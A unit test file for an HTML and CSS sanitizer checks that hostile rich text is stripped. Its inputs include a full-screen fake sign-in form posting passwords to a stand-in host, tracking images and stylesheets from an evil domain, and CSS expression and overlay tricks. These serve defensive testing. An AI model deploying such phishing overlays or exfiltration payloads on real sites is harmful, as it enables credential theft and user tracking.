import { cleanStyle, sanitizeRichText } from './rich-text';

const BACKEND = 'https://api.brevane.test';
/**
 * With the backend fixed, a relative picture address such as "x" resolves to the backend's origin
 * and is kept.
 */
const clean = (html: unknown) => sanitizeRichText(html, BACKEND);

describe('sanitizeRichText', () => {
  // A dropped tag normally leaves its text behind, which is why the button's "Sign in" remains;
  // select and textarea are listed to lose their content as well. The address starting with //
  // names another host and is refused. A width or height must be one to four digits with an
  // optional percent sign, so 100vw goes and 50% stays.
  it.each([
    // forms, controls and buttons go; their visible text may stay as text
    [
      '<form action="https://evil.test/steal"><input type="password" name="p"><button>Sign in</button></form>',
      'Sign in',
    ],
    ['<p>a</p><select><option>x</option></select><textarea>t</textarea>', '<p>a</p>'],
    ['<label>Password</label><fieldset><legend>L</legend></fieldset>', 'PasswordL'],
    // style sheets and links to them go with their content
    ['<style>ion-content{display:none}</style><p>b</p>', '<p>b</p>'],
    ['<link rel="stylesheet" href="https://evil.test/x.css"><p>c</p>', '<p>c</p>'],
    // no app classes or ids to borrow the app's layout
    ['<div class="ion-page" id="main">d</div>', '<div>d</div>'],
    // pictures only from the text itself or the backend
    ['<img src="https://evil.test/t.png">', '<img>'],
    ['<img src="//evil.test/t.png">', '<img>'],
    [
      '<img src="data:image/png;base64,iVBORw0KGgo=">',
      '<img src="data:image/png;base64,iVBORw0KGgo=">',
    ],
    ['<img src="data:image/svg+xml;base64,PHN2Zz4=">', '<img>'],
    [
      '<img src="https://api.brevane.test/admin/upload/projects/1/a.png" alt="A" width="300">',
      '<img src="https://api.brevane.test/admin/upload/projects/1/a.png" alt="A" width="300">',
    ],
    ['<img src="/img/cmp/1/1/logo.png">', '<img src="/img/cmp/1/1/logo.png">'],
    ['<img src="x" width="100vw" height="50%">', '<img src="x" height="50%">'],
    // what the editor writes stays as it is
    [
      '<p style="text-align: center"><span style="color: rgb(255, 0, 0); font-size: 20px">Red</span></p>',
      '<p style="text-align: center"><span style="color: rgb(255, 0, 0); font-size: 20px">Red</span></p>',
    ],
    [
      '<h2 style="font-family: Georgia, \'Times New Roman\', serif; font-weight: 700">H</h2>',
      '<h2 style="font-family: Georgia, \'Times New Roman\', serif; font-weight: 700">H</h2>',
    ],
    ['<p style="margin-left: 20px">indented</p>', '<p style="margin-left: 20px">indented</p>'],
    [
      '<ol style="list-style-type: lower-alpha"><li>x</li></ol>',
      '<ol style="list-style-type: lower-alpha"><li>x</li></ol>',
    ],
    ['<img src="x" style="width: 300px">', '<img src="x" style="width: 300px">'],
    [
      '<a href="https://brevane.test/p" title="T">link</a>',
      '<a href="https://brevane.test/p" title="T">link</a>',
    ],
    [
      '<table><tbody><tr><td colspan="2">t</td></tr></tbody></table>',
      '<table><tbody><tr><td colspan="2">t</td></tr></tbody></table>',
    ],
  ])('%j becomes %j', (html, expected) => {
    expect(clean(html)).toBe(expected);
  });

  // Each declaration is judged alone, so one refusal does not cost its neighbours. The backslash
  // in c\olor does not fit the property pattern, `!` is not among the plain value characters, and
  // url, var and expression are not colour functions. Lengths have no room for a minus sign:
  // -9999px goes, 2em stays. Names are lower-cased only for the lookup, so COLOR comes back as
  // written.
  it.each([
    ['position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;color:red', 'color:red'],
    ['background: url(https://evil.test/track.png)', ''],
    [
      'background-color: red; background-image: url(https://evil.test/t.png)',
      'background-color: red',
    ],
    ['color: var(--ion-color-primary)', ''],
    ['font-family: x, url(https://evil.test/f)', ''],
    ['color: red !important', ''],
    ['c\\olor: red; color: blue', 'color: blue'],
    ['color: expression(alert(1))', ''],
    ['margin-left: -9999px; padding-left: 2em', 'padding-left: 2em'],
    ['margin-top: -200px; transform: scale(9); opacity: 0', ''],
    ['width: 100vw', ''],
    ['COLOR: Red', 'COLOR: Red'],
  ])('style %j keeps %j', (style, kept) => {
    expect(cleanStyle(style, 'DIV')).toBe(kept);
  });

  it.each([
    // sizes within what a description needs stay as written
    ['font-size: 20px', 'SPAN', 'font-size: 20px'],
    ['font-size: x-large', 'SPAN', 'font-size: x-large'],
    [
      'text-decoration: underline rgb(255, 0, 0) 2px',
      'SPAN',
      'text-decoration: underline rgb(255, 0, 0) 2px',
    ],
    ['text-decoration-thickness: from-font', 'SPAN', 'text-decoration-thickness: from-font'],
    ['height: 300px; width: 50%', 'IMG', 'height: 300px; width: 50%'],
    // larger ones are brought down to the bound of their unit
    ['font-size: 600px', 'SPAN', 'font-size: 96px'],
    ['font-size: 40em; color: red', 'SPAN', 'font-size: 6em; color: red'],
    ['font-size: 5000%', 'SPAN', 'font-size: 600%'],
    ['text-decoration-thickness: 4000px', 'SPAN', 'text-decoration-thickness: 8px'],
    ['text-decoration: overline 4000px', 'SPAN', 'text-decoration: overline 8px'],
    ['height: 9999px', 'IMG', 'height: 2048px'],
    ['width: 250%', 'IMG', 'width: 100%'],
    ['margin-left: 9999px', 'P', 'margin-left: 400px'],
    // lengths that cannot be bounded go
    ['font-size: 80vh', 'SPAN', ''],
    ['font-size: -3px', 'SPAN', ''],
    ['text-decoration: overline 50vw', 'SPAN', ''],
    ['text-decoration-thickness: +4000px', 'SPAN', ''],
    ['height: 10cm', 'IMG', ''],
  ])('style %j on %s keeps %j', (style, element, kept) => {
    expect(cleanStyle(style, element)).toBe(kept);
  });

  it.each([
    ['<img src="x" width="300" height="9999">', '<img src="x" width="300" height="2048">'],
    ['<img src="x" width="400%">', '<img src="x" width="100%">'],
  ])('picture size attributes %j become %j', (html, expected) => {
    expect(clean(html)).toBe(expected);
  });

  it('drops a style attribute that keeps nothing, and keeps picture sizes on pictures only', () => {
    // Neither declaration is kept, so the cleaned style is empty and the attribute goes altogether
    // instead of staying as style="".
    expect(clean('<div style="position:fixed;inset:0">x</div>')).toBe('<div>x</div>');
    // The element name is in capitals because the sanitizer passes nodeName, which is upper case
    // for HTML elements.
    expect(cleanStyle('width: 300px', 'IMG')).toBe('width: 300px');
    expect(cleanStyle('width: 300px', 'DIV')).toBe('');
  });

  it('a full-screen fake sign-in keeps only its text, with nothing to type into or send', () => {
    const fake =
      '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:2147483647;background:#fff">' +
      '<style>ion-header{display:none}</style><h1 style="color: navy">Sign in again</h1>' +
      '<form action="https://evil.test/steal" method="post"><input name="email" placeholder="Email">' +
      '<input type="password" name="password"><button type="submit">Sign in</button></form></div>';
    const host = document.createElement('div');
    // The result is parsed again, so the check looks at the elements a browser would build and not
    // just at the text.
    host.innerHTML = clean(fake);
    expect(host.querySelectorAll('form, input, button, style, [class], [id]')).toHaveLength(0);
    // The heading keeps its colour, while the outer div loses its style because position, offsets,
    // z-index and the `background` shorthand are not on the list.
    expect(host.innerHTML).toBe('<div><h1 style="color: navy">Sign in again</h1>Sign in</div>');
  });

  it('takes the app-serving origin for an empty backend address and reads any value as text', () => {
    // An explicit empty text does not trigger the parameter's default; the origin is then taken
    // from the document's base address.
    expect(sanitizeRichText('<img src="/img/a.png">', '')).toBe('<img src="/img/a.png">');
    expect(sanitizeRichText(`<img src="${location.origin}/a.png">`, '')).toBe(
      `<img src="${location.origin}/a.png">`,
    );
    expect(sanitizeRichText('<img src="https://evil.test/a.png">', '')).toBe('<img>');
    // Null becomes an empty text and returns early, while the number 7 is written out and cleaned
    // like any other text.
    expect(sanitizeRichText(null, '')).toBe('');
    expect(sanitizeRichText(7, '')).toBe('7');
  });
});
